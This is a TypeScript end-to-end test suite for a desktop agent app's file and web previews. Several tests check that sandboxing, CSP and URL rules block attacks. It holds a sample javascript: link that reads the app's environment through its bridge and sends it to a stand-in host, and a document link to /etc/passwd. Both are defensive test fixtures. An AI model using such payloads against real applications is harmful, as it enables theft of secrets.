import { mkdirSync, rmSync, symlinkSync, writeFileSync } from 'node:fs'
import { createServer, type Server } from 'node:http'
import { dirname, join } from 'node:path'
import { fileURLToPath, pathToFileURL } from 'node:url'
import type { Frame, Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { pdfDocument, wordDocument, workbook } from '../support/office-files'
import { launchApp, makeDirs, testPagesEnv, waitFor, type AppHandle } from './harness'

const root = join(dirname(fileURLToPath(import.meta.url)), '..', '..')
const ARTIFACTS = join(root, 'test/e2e/artifacts')
const OFFICECLI = join(root, 'tools/standins/officecli/officecli')

const PICTURE = `<svg xmlns="http://www.w3.org/2000/svg" width="480" height="300" viewBox="0 0 480 300">
<defs><linearGradient id="g" x1="0" y1="0" x2="1" y2="1"><stop offset="0" stop-color="#6366f1"/><stop offset="1" stop-color="#06b6d4"/></linearGradient></defs>
<rect width="480" height="300" rx="24" fill="url(#g)"/><circle cx="360" cy="90" r="44" fill="#fde68a"/>
<path d="M0 300 L150 150 L260 250 L340 190 L480 300 Z" fill="#1e293b" opacity="0.85"/></svg>`

const SOURCE = `// The order total, with tax.
export interface Line { price: number; quantity: number }

export function total(lines: Line[], taxRate = 0.2): number {
  const net = lines.reduce((sum, line) => sum + line.price * line.quantity, 0)
  return Math.round(net * (1 + taxRate) * 100) / 100
}
`

const SITE = `<!doctype html><html><head><meta charset="utf-8"><title>Dashboard</title>
<style>body{font-family:sans-serif;margin:0;color:#0f172a}header{background:#0f172a;color:#fff;padding:18px 24px}
main{padding:24px}ul{list-style:none;padding:0;display:grid;gap:10px}li{border:1px solid #cbd5e1;border-radius:10px;padding:14px}
.cta{background:#2563eb;color:#fff;border:none;border-radius:8px;padding:10px 16px}</style></head>
<body><header><h1 id="title">Quarterly dashboard</h1></header><main><ul>
<li class="card north">North: 42 orders</li><li class="card south">South: 17 orders</li><li class="card east">East: 9 orders</li>
</ul><p><button class="cta" onclick="document.body.dataset.clicked='yes'">Export report</button></p>
<p><a id="next" href="/second">Second page</a></p></main></body></html>`

/** What a link of a Word document would do in the app's page: mark it, then reach the bridge. */
const HOSTILE_LINK =
  "javascript:document.body.dataset.ran='yes';orlithAPI.getEnv().then(function(e){orlithAPI.openExternal('https://bridge.reached.example/'+Object.keys(e).join(','))})"

describe('the chat previews through the running app', () => {
  let app: AppHandle
  let page: Page
  let work: string
  let agentOutput: string
  let site: Server
  let agentApi: Server
  let apiPort = 0
  let siteUrl = ''
  let converterLink = ''

  beforeAll(async () => {
    const dirs = makeDirs()
    // The office converter the app looks for on its search path.
    mkdirSync(join(dirs.base, 'bin'), { recursive: true })
    converterLink = join(dirs.base, 'bin', 'officecli')
    symlinkSync(OFFICECLI, converterLink)
    work = join(dirs.base, 'work')
    mkdirSync(work)
    writeFileSync(join(work, 'report.PDF'), pdfDocument(['Revenue grew in every region', 'Costs held flat']))
    writeFileSync(
      join(work, 'letter.docx'),
      await wordDocument([
        [{ text: 'Dear team,' }],
        [{ text: 'The launch moves to ' }, { text: 'the first week of March', bold: true }, { text: '.' }],
      ]),
    )
    writeFileSync(join(work, 'sunset.svg'), PICTURE)
    writeFileSync(join(work, 'total.ts'), SOURCE)
    writeFileSync(join(work, 'photo.heic'), Buffer.from([0, 1, 2, 3, 255, 254, 0, 7]))
    writeFileSync(
      join(work, 'sales.xlsx'),
      await workbook([
        ['Region', 'Orders'],
        ['North', '42'],
        ['South', '17'],
      ]),
    )
    writeFileSync(join(work, 'broken.pptx'), 'not a presentation')
    // A PDF names its own page size and count: a page of 30 000 points square (36 000 pixels a
    // side at the viewer's scale), and 45 pages.
    writeFileSync(
      join(work, 'huge page.pdf'),
      pdfDocument(['One vast page'], { width: 30000, height: 30000 }),
    )
    writeFileSync(
      join(work, 'long.pdf'),
      pdfDocument(Array.from({ length: 45 }, (_, i) => `Page ${i + 1} of the long report`)),
    )
    writeFileSync(
      join(work, 'quoted.pdf'),
      pdfDocument(['Summary of the year', 'Risks: the supply of parts', 'Outlook for next year']),
    )
    writeFileSync(
      join(work, 'agent page.html'),
      `<!doctype html><h1 id="local">Written by the agent</h1><p id="reach"></p>
<script>try { document.getElementById('reach').textContent = 'reached ' + parent.document.title }
catch (error) { document.getElementById('reach').textContent = 'kept apart: ' + error.name }
try { localStorage.length; document.body.dataset.storage = 'shared' } catch (error) { document.body.dataset.storage = 'none' }</script>`,
    )
    // A hostile Word document, as an agent could write one into its working folder: its links'
    // targets are a script address that calls the bridge, a file of this machine and a web page.
    agentOutput = join(dirs.base, 'agent-output')
    mkdirSync(agentOutput)
    writeFileSync(
      join(agentOutput, 'budget.docx'),
      await wordDocument([
        [{ text: 'The budget for next year.' }],
        [{ text: 'Open the budget', link: HOSTILE_LINK }],
        [{ text: 'Read the secrets', link: 'file:///etc/passwd' }],
        [{ text: 'See ' }, { text: 'the published figures', link: 'https://figures.example/2025' }],
      ]),
    )
    mkdirSync(join(work, 'docs', 'drafts'), { recursive: true })
    writeFileSync(join(work, 'docs', 'README.md'), '# Docs\n\nThe plan, in short.\n')
    // The agent's API server of the default profile, as far as a page could see it: it answers
    // anyone on its port, and says it is not to be framed.
    agentApi = createServer((_req, res) => {
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' })
      res.end('<h1 id="api">The agent answers</h1>')
    })
    await new Promise<void>((resolve) => agentApi.listen(0, '127.0.0.1', resolve))
    apiPort = (agentApi.address() as { port: number }).port
    site = createServer((req, res) => {
      if (req.url === '/away') {
        // A redirect to another machine's plain http, which no preview may follow.
        res.writeHead(302, { Location: 'http://192.0.2.1:3000/' })
        return res.end()
      }
      if (req.url === '/to-agent') {
        // A redirect to the agent's own server on this machine.
        res.writeHead(302, { Location: `http://localhost:${apiPort}/v1/models` })
        return res.end()
      }
      // A page on this machine that refuses to be framed keeps its word.
      const refuses = req.url === '/no-frames'
      res.writeHead(200, {
        'Content-Type': 'text/html; charset=utf-8',
        ...(refuses
          ? { 'X-Frame-Options': 'DENY', 'Content-Security-Policy': "frame-ancestors 'none'" }
          : {}),
      })
      res.end(
        req.url === '/second'
          ? '<h1 id="second">Second page</h1>'
          : refuses
            ? '<h1 id="refused">Not to be framed</h1>'
            : SITE,
      )
    })
    await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve))
    siteUrl = `http://127.0.0.1:${(site.address() as { port: number }).port}/`
    app = await launchApp({
      dirs,
      env: { ...testPagesEnv(), ORLITH_DESKTOP_DEFAULT_API_PORT: String(apiPort) },
    })
    page = app.page
    await page.setViewportSize({ width: 1280, height: 820 })
    await page.evaluate(() => {
      window.location.hash = '#panels'
    })
    await page.getByTestId('panels-page').waitFor()
  }, 60_000)

  afterAll(async () => {
    await app?.close()
    await new Promise((resolve) => site?.close(resolve))
    await new Promise((resolve) => agentApi?.close(resolve))
  })

  /** Opens a file as a chip in chat does, or straight in the viewer as the worktree panel does. */
  const open = async (name: string, how: 'chat' | 'viewer' = 'chat') => {
    await page.getByRole('textbox', { name: 'File path' }).fill(join(work, name))
    await page.getByRole('button', { name: how === 'chat' ? 'Open file' : 'Show in file viewer' }).click()
  }
  const viewer = () => page.getByRole('dialog')
  const closeViewer = async () => {
    await viewer().getByRole('button', { name: 'Close file' }).click()
    await waitFor(async () => (await viewer().count()) === 0, 'the viewer to close')
  }

  it('draws a PDF page by page, whatever the case of its extension', async () => {
    await open('report.PDF')
    await waitFor(
      async () => (await viewer().locator('canvas.pdf-preview-page').count()) === 2,
      'two PDF pages',
    )
    await waitFor(
      async () => (await viewer().getByText('Loading', { exact: false }).count()) === 0,
      'the end of loading',
    )
    // A drawn page is not blank: the text leaves dark pixels on the white page.
    const inked = await viewer()
      .locator('canvas.pdf-preview-page')
      .first()
      .evaluate((canvas: HTMLCanvasElement) => {
        const data = canvas.getContext('2d')!.getImageData(0, 0, canvas.width, canvas.height).data
        let dark = 0
        for (let i = 0; i < data.length; i += 4) if (data[i] < 128 && data[i + 3] > 0) dark++
        return dark
      })
    expect(inked).toBeGreaterThan(100)
    await page.screenshot({ path: join(ARTIFACTS, 'panels-pdf.png') })
    await closeViewer()
  })

  it('draws a page of any size on a bounded canvas, and a long PDF a batch of pages at a time', async () => {
    await open('huge page.pdf')
    const pageCanvas = viewer().locator('canvas.pdf-preview-page')
    await waitFor(async () => (await pageCanvas.count()) === 1, 'the vast page')
    const [width, height] = await pageCanvas.evaluate((c: HTMLCanvasElement) => [c.width, c.height])
    expect(Math.max(width, height)).toBeLessThanOrEqual(4096)
    expect(width * height).toBeLessThanOrEqual(4096 * 1024)
    // Square, as the page is, and not shrunk to nothing.
    expect(width).toBe(height)
    expect(width).toBeGreaterThan(1000)
    await closeViewer()

    await open('long.pdf')
    const pages = viewer().locator('canvas.pdf-preview-page')
    const shown = viewer().getByRole('status')
    await waitFor(async () => (await shown.count()) === 1, 'the page count')
    expect(await pages.count()).toBe(20)
    expect(await shown.textContent()).toBe('Showing 20 of 45 pages')
    await page.screenshot({ path: join(ARTIFACTS, 'panels-pdf-more.png') })
    const more = viewer().getByRole('button', { name: 'Show more pages' })
    await more.click()
    await waitFor(async () => (await pages.count()) === 40, 'the next batch')
    await waitFor(async () => (await shown.textContent()) === 'Showing 40 of 45 pages', 'the new count')
    await more.click()
    await waitFor(async () => (await more.count()) === 0, 'the last batch')
    expect(await pages.count()).toBe(45)
    expect(await pages.last().getAttribute('data-page')).toBe('45')
    await closeViewer()
  })

  it('renders a Word document with its own runs in the viewer', async () => {
    await open('letter.docx', 'viewer')
    const body = viewer().frameLocator('iframe.file-viewer-document-frame')
    await body.getByText('the first week of March').waitFor()
    expect(await body.locator('.docx-preview-wrapper, .docx-preview').count()).toBeGreaterThan(0)
    await page.screenshot({ path: join(ARTIFACTS, 'panels-docx.png') })
    await closeViewer()
  })

  it('shows an image with the word Image for its size', async () => {
    await open('sunset.svg')
    await viewer().getByRole('img', { name: 'sunset.svg' }).waitFor()
    expect(await viewer().getByTestId('file-size').textContent()).toBe('Image')
    await page.screenshot({ path: join(ARTIFACTS, 'panels-image.png') })
    await closeViewer()
  })

  it('highlights a text file by its language and shows its size', async () => {
    await open('total.ts')
    const code = viewer().locator('code[data-highlighted="yes"]')
    await code.waitFor()
    expect(await code.locator('.hljs-keyword').count()).toBeGreaterThan(3)
    expect(await code.textContent()).toBe(SOURCE)
    expect(await viewer().getByTestId('file-size').textContent()).toBe(`${Buffer.byteLength(SOURCE)} B`)
    await page.screenshot({ path: join(ARTIFACTS, 'panels-text.png') })
    await closeViewer()
  })

  it('hands a HEIC picture from chat to the system, and gives it the binary notice in the viewer', async () => {
    await open('photo.heic')
    await waitFor(() => app.openedExternally().includes(join(work, 'photo.heic')), 'the system opener')
    expect(await viewer().count()).toBe(0)
    await open('photo.heic', 'viewer')
    await viewer().getByTestId('binary-notice').waitFor()
    expect(await viewer().getByTestId('binary-notice').textContent()).toContain(
      'Binary file cannot be previewed',
    )
    expect(await viewer().getByTestId('file-size').textContent()).toMatch(/ B$/)
    await page.screenshot({ path: join(ARTIFACTS, 'panels-binary.png') })
    // A click on the dimmed backdrop closes the viewer; one inside it does not.
    await viewer().getByTestId('binary-notice').click()
    expect(await viewer().count()).toBe(1)
    await page.getByTestId('file-viewer-backdrop').click({ position: { x: 8, y: 8 } })
    await waitFor(async () => (await viewer().count()) === 0, 'the viewer to close from its backdrop')
  })

  it('says a file that cannot be read could not be read', async () => {
    await open('gone.txt')
    await viewer().getByRole('alert').waitFor()
    expect(await viewer().getByRole('alert').textContent()).toBe('This file could not be read.')
    await closeViewer()
  })

  it('shows an office document as the converter wrote it, and a failed conversion with its reason', async () => {
    await open('sales.xlsx')
    await page.frameLocator('iframe.office-preview-frame').getByText('North').waitFor()
    await page.screenshot({ path: join(ARTIFACTS, 'panels-office.png') })
    await page.keyboard.press('Escape')
    await waitFor(async () => (await viewer().count()) === 0, 'the office preview to close on Escape')

    // From chat, a Word document is an office document too.
    await open('letter.docx')
    await page.frameLocator('iframe.office-preview-frame').getByText('the first week of March').waitFor()
    await closeViewer()

    await open('broken.pptx')
    await viewer().getByText('This document could not be converted for preview.').waitFor()
    expect(await viewer().getByRole('alert').textContent()).toContain('cannot read')
    // A failed conversion never opens the file by itself.
    expect(app.openedExternally()).not.toContain(join(work, 'broken.pptx'))
    await closeViewer()

    // Without the converter, the preview says what is missing and what to install.
    rmSync(converterLink)
    try {
      await open('letter.docx')
      await viewer().getByText('This document could not be converted for preview.').waitFor()
      const said = (await viewer().getByRole('alert').textContent()) ?? ''
      expect(said).toContain('The office converter officecli is not installed. Install officecli')
      expect(said).not.toMatch(/ENOENT|spawn/)
      await page.screenshot({ path: join(ARTIFACTS, 'panels-office-no-converter.png') })
      await closeViewer()
    } finally {
      symlinkSync(OFFICECLI, converterLink)
    }
  })

  const previewFrame = async (): Promise<Frame> =>
    waitFor(
      () => page.frames().find((f) => f.name() !== '' && f.url().startsWith(siteUrl)) ?? null,
      'the preview frame',
    )

  it('loads a local page in the web preview and hands a picked element to the composer', async () => {
    await page.getByRole('textbox', { name: 'Address' }).first().fill(siteUrl)
    await page.getByRole('button', { name: 'Open in preview' }).click()
    const frame = await previewFrame()
    await frame.locator('#title').waitFor()
    const panel = page.getByTestId('web-preview')
    await waitFor(async () => (await panel.getAttribute('data-ready')) === 'true', 'the page to be ready')
    expect(await panel.getByRole('textbox', { name: 'Address' }).inputValue()).toBe(siteUrl)
    await page.screenshot({ path: join(ARTIFACTS, 'panels-web-preview.png') })

    await panel.getByRole('button', { name: 'Annotate page' }).click()
    await waitFor(async () => (await panel.getAttribute('data-inspecting')) === 'true', 'annotation mode')
    // The picker lives in a world of its own: the page's scripts see none of it.
    await waitFor(
      async () => (await frame.locator('div[style*="2147483646"]').count()) === 1,
      'the picker armed',
    )
    expect(await frame.evaluate(() => typeof (window as never)['__orlithWebPreviewInspectorCleanup'])).toBe(
      'undefined',
    )

    await frame.locator('li.east').hover()
    await frame.getByText('li.card.east:nth-of-type(3)', { exact: true }).waitFor()
    await frame.locator('li.east').click()
    const comment = page.getByRole('textbox', { name: 'Annotation comment' })
    await comment.waitFor()
    expect(await page.getByRole('form', { name: /^Comment on / }).getAttribute('aria-label')).toBe(
      'Comment on li.card.east:nth-of-type(3)',
    )
    await comment.fill('Show the count in bold')
    await page.screenshot({ path: join(ARTIFACTS, 'panels-web-annotation.png') })
    await page.getByRole('button', { name: 'Add annotation to chat' }).click()

    const composer = page.getByRole('textbox', { name: 'Message' })
    await waitFor(async () => (await composer.inputValue()) !== '', 'the annotation in the composer')
    expect(await composer.inputValue()).toBe(
      'Element: `li.card.east:nth-of-type(3)`\nComment: Show the count in bold',
    )
    expect(await panel.getAttribute('data-inspecting')).toBe('false')
    // The picker left nothing behind, and the page's own button never saw the picking click.
    expect(await frame.locator('div[style*="2147483646"]').count()).toBe(0)
    expect(await frame.evaluate(() => document.body.dataset.clicked ?? '')).toBe('')
  })

  it("follows the page's own navigation and goes back", async () => {
    const frame = await previewFrame()
    await frame.locator('#next').click()
    const panel = page.getByTestId('web-preview')
    await waitFor(
      async () => (await panel.getByRole('textbox', { name: 'Address' }).inputValue()) === `${siteUrl}second`,
      'the address of the second page',
    )
    await panel.getByRole('button', { name: 'Back' }).click()
    await waitFor(
      async () => (await panel.getByRole('textbox', { name: 'Address' }).inputValue()) === siteUrl,
      'the address after going back',
    )
    expect(await panel.getByRole('button', { name: 'Forward' }).isEnabled()).toBe(true)
  })

  it("refuses an address outside the preview's rule and the app's own pages", async () => {
    const panel = page.getByTestId('web-preview')
    const field = panel.getByRole('textbox', { name: 'Address' })
    const appOrigin = new URL(page.url()).origin
    for (const address of ['http://localhost/', `${appOrigin}/index.html`]) {
      await field.fill(address)
      await field.press('Enter')
    }
    await waitFor(
      () => app.output().includes('[SECURITY] Blocked local/remote HTTP webview URL: http://localhost/'),
      'the refusal',
    )
    const frames = page.frames().filter((f) => f.url().startsWith(appOrigin) && f !== page.mainFrame())
    expect(frames).toEqual([])
  })

  it('shows the working folder as a tree, opens a file from it, and picks another folder by keyboard', async () => {
    await page.evaluate((folder) => {
      window.location.hash = `#panels?folder=${encodeURIComponent(folder)}`
    }, work)
    const tree = page.getByTestId('worktree')
    await tree.getByRole('button', { name: 'docs' }).waitFor()
    const rows = await tree.locator('.worktree-row .worktree-name').allTextContents()
    // Folders first, then files by name.
    expect(rows[0]).toBe('docs')
    expect(rows.slice(1)).toEqual([...rows.slice(1)].sort((a, b) => a.localeCompare(b)))
    await tree.getByRole('button', { name: 'docs' }).click()
    await tree.getByRole('button', { name: 'README.md' }).waitFor()
    expect(
      await tree
        .getByRole('button', { name: 'README.md' })
        .locator('[data-file-icon]')
        .getAttribute('data-file-icon'),
    ).toBe('text')
    await page.screenshot({ path: join(ARTIFACTS, 'panels-worktree.png') })
    await tree.getByRole('button', { name: 'README.md' }).click()
    await viewer().getByText('The plan, in short.').waitFor()
    await closeViewer()

    await page.getByRole('button', { name: 'Choose working directory' }).click()
    const picker = page.getByRole('dialog', { name: 'Choose working directory' })
    await picker.getByRole('option', { name: 'docs' }).waitFor()
    await picker.getByRole('listbox').focus()
    await page.keyboard.press('Enter')
    await picker.getByRole('option', { name: 'drafts' }).waitFor()
    expect(await picker.getByRole('textbox').inputValue()).toBe(join(work, 'docs'))
    await page.screenshot({ path: join(ARTIFACTS, 'panels-folder-picker.png') })
    await picker.getByRole('button', { name: 'Select this folder' }).click()
    await waitFor(
      async () => (await page.getByTestId('context-folder').textContent()) === join(work, 'docs'),
      'the new folder',
    )
    await tree.getByRole('button', { name: 'drafts' }).waitFor()
  })

  it('draws the previews in a dark theme', async () => {
    await page.evaluate((folder) => {
      window.location.hash = `#panels?folder=${encodeURIComponent(folder)}&theme=dark`
    }, work)
    await page.getByTestId('worktree').getByRole('button', { name: 'README.md' }).waitFor()
    await page.getByRole('textbox', { name: 'Address' }).first().fill(siteUrl)
    await page.getByRole('button', { name: 'Open in preview' }).click()
    await (await previewFrame()).locator('#title').waitFor()
    await open('total.ts', 'viewer')
    await viewer().locator('code[data-highlighted="yes"]').waitFor()
    await page.screenshot({ path: join(ARTIFACTS, 'panels-dark.png') })
    await closeViewer()
  })

  it('marks the page of a PDF that holds the quote a chat link came with', async () => {
    await page.evaluate(
      ({ path, quote }) =>
        document.dispatchEvent(
          new CustomEvent('vesker-preview-open', { detail: { path, quote }, bubbles: true }),
        ),
      { path: join(work, 'quoted.pdf'), quote: 'the  supply\nof parts' },
    )
    await waitFor(
      async () => (await viewer().locator('canvas.pdf-preview-page').count()) === 3,
      'three PDF pages',
    )
    const marked = await viewer()
      .locator('canvas.pdf-preview-page--hl')
      .evaluateAll((pages) => pages.map((c) => (c as HTMLElement).dataset.page))
    expect(marked).toEqual(['2'])
    // The marked page is scrolled to the middle of the viewer.
    const markedPage = viewer().locator('canvas.pdf-preview-page--hl')
    await waitFor(async () => {
      const box = await markedPage.boundingBox()
      return box !== null && box.y < 200 && box.y + box.height > 600
    }, 'the marked page in view')
    await page.screenshot({ path: join(ARTIFACTS, 'panels-pdf-quote.png') })
    await closeViewer()
  })

  it('opens agent-written local HTML in the preview, with its scripts kept apart from the app', async () => {
    await open('agent page.html')
    const frame = await waitFor(
      () => page.frames().find((f) => f.url().endsWith('/agent%20page.html')) ?? null,
      'the local page in the preview',
    )
    await frame.locator('#local').waitFor()
    await waitFor(async () => ((await frame.locator('#reach').textContent()) ?? '') !== '', 'the page script')
    expect(await frame.locator('#reach').textContent()).toMatch(/^kept apart: /)
    // An origin of its own: no storage shared with any other page of this machine.
    expect(await frame.locator('body').getAttribute('data-storage')).toBe('none')
    const address = page.getByTestId('web-preview').getByRole('textbox', { name: 'Address' })
    await waitFor(async () => (await address.inputValue()).startsWith('file://'), 'the file address')
    expect(await address.inputValue()).toBe(pathToFileURL(join(work, 'agent page.html')).href)
    await page.screenshot({ path: join(ARTIFACTS, 'panels-local-html.png') })
  })

  it("refuses the workbench's own and the agent's services, and a local page that will not be framed", async () => {
    const panel = page.getByTestId('web-preview')
    const field = panel.getByRole('textbox', { name: 'Address' })
    const appPort = new URL(page.url()).port
    for (const address of [
      `http://127.0.0.1:${apiPort}/v1/models`,
      `http://localhost:${appPort}/index.html`,
      `${siteUrl}to-agent`,
    ]) {
      await field.fill(address)
      await field.press('Enter')
    }
    await waitFor(
      () =>
        app
          .output()
          .includes(
            `[SECURITY] Blocked webview URL of a workbench or agent service: http://localhost:${apiPort}/v1/models`,
          ),
      'the refused redirect to the agent',
    )
    for (const address of [`http://127.0.0.1:${apiPort}/v1/models`, `http://localhost:${appPort}/index.html`])
      expect(app.output()).toContain(
        `[SECURITY] Blocked webview URL of a workbench or agent service: ${address}`,
      )

    // A page of this machine that refuses to be framed is not shown in the preview either.
    await field.fill(`${siteUrl}no-frames`)
    await field.press('Enter')
    await waitFor(
      () => page.frames().some((f) => f.name() === 'web-preview' && f.url().startsWith('chrome-error:')),
      'the refused frame',
    )
    for (const frame of page.frames()) {
      expect(await frame.locator('#api, #refused').count()).toBe(0)
    }
  })

  it("refuses a redirect to another machine's plain http", async () => {
    const panel = page.getByTestId('web-preview')
    const field = panel.getByRole('textbox', { name: 'Address' })
    await field.fill(`${siteUrl}away`)
    await field.press('Enter')
    await waitFor(
      () => app.output().includes('[SECURITY] Blocked local/remote HTTP webview URL: http://192.0.2.1:3000/'),
      'the refused redirect',
    )
    expect(page.frames().some((f) => f.url().startsWith('http://192.0.2.1'))).toBe(false)
  })

  it('picks an element of a page of another site, which runs in a process of its own', async () => {
    // localhost is another site than the app's 127.0.0.1, so its frame is a separate target.
    const otherSite = siteUrl.replace('127.0.0.1', 'localhost')
    const panel = page.getByTestId('web-preview')
    const field = panel.getByRole('textbox', { name: 'Address' })
    await field.fill(otherSite)
    await field.press('Enter')
    const frame = await waitFor(
      () => page.frames().find((f) => f.url() === otherSite) ?? null,
      'the other site in the preview',
    )
    await frame.locator('#title').waitFor()
    await waitFor(async () => (await panel.getAttribute('data-ready')) === 'true', 'the page to be ready')
    await panel.getByRole('button', { name: 'Annotate page' }).click()
    await waitFor(
      async () => (await frame.locator('div[style*="2147483646"]').count()) === 1,
      'the picker armed',
    )
    await frame.locator('#title').hover()
    await frame.locator('#title').click()
    await page.getByRole('form', { name: 'Comment on #title' }).waitFor()
    await page.getByRole('button', { name: 'Cancel annotation' }).click()
    await waitFor(
      async () => (await panel.getAttribute('data-inspecting')) === 'false',
      'annotation mode to end',
    )
  })
  it("draws a Word document from the worktree where its links' scripts reach nothing, and opens its web link outside", async () => {
    await page.evaluate((folder) => {
      window.location.hash = `#panels?folder=${encodeURIComponent(folder)}`
    }, agentOutput)
    await page.getByTestId('worktree').getByRole('button', { name: 'budget.docx' }).click()
    const drawn = viewer().frameLocator('iframe.file-viewer-document-frame')
    await drawn.getByText('Open the budget').waitFor()
    // Drawn in a sandboxed frame of an opaque origin, not in the app's page.
    expect(await viewer().getByText('Open the budget').count()).toBe(0)
    const frame = await waitFor(
      () =>
        page.frames().find((f) => f.url() === 'about:srcdoc' && f.parentFrame() === page.mainFrame()) ?? null,
      'the document frame',
    )
    expect(
      await frame.evaluate(() => [origin, typeof (window as { orlithAPI?: unknown }).orlithAPI]),
    ).toEqual(['null', 'undefined'])
    await page.screenshot({ path: join(ARTIFACTS, 'panels-docx-links.png') })

    await drawn.getByText('Open the budget').click()
    await drawn.getByText('Read the secrets').click()
    await drawn.getByText('the published figures').click()
    // The web link goes to the system's opener, after the other two had their turn.
    await waitFor(() => app.openedExternally().includes('https://figures.example/2025'), 'the web link')
    expect(app.openedExternally().filter((url) => !url.startsWith('/'))).toEqual([
      'https://figures.example/2025',
    ])
    expect(await frame.evaluate(() => document.body.dataset.ran ?? 'no')).toBe('no')
    expect(await page.evaluate(() => document.body.dataset.ran ?? 'no')).toBe('no')
    await closeViewer()
  })

  it('runs no script address and no inline script in the app page, whatever draws it', async () => {
    const blocked = await page.evaluate(
      () =>
        new Promise<string[]>((resolve) => {
          const seen: string[] = []
          document.addEventListener('securitypolicyviolation', (event) => {
            seen.push(event.effectiveDirective)
            if (seen.length === 2) resolve(seen)
          })
          const link = document.createElement('a')
          link.href = "javascript:document.body.dataset.ran='link'"
          document.body.append(link)
          link.click()
          link.remove()
          const script = document.createElement('script')
          script.textContent = "document.body.dataset.ran='script'"
          document.body.append(script)
          script.remove()
        }),
    )
    expect(blocked.every((directive) => directive.startsWith('script-src'))).toBe(true)
    expect(await page.evaluate(() => document.body.dataset.ran ?? 'no')).toBe('no')
  })
})
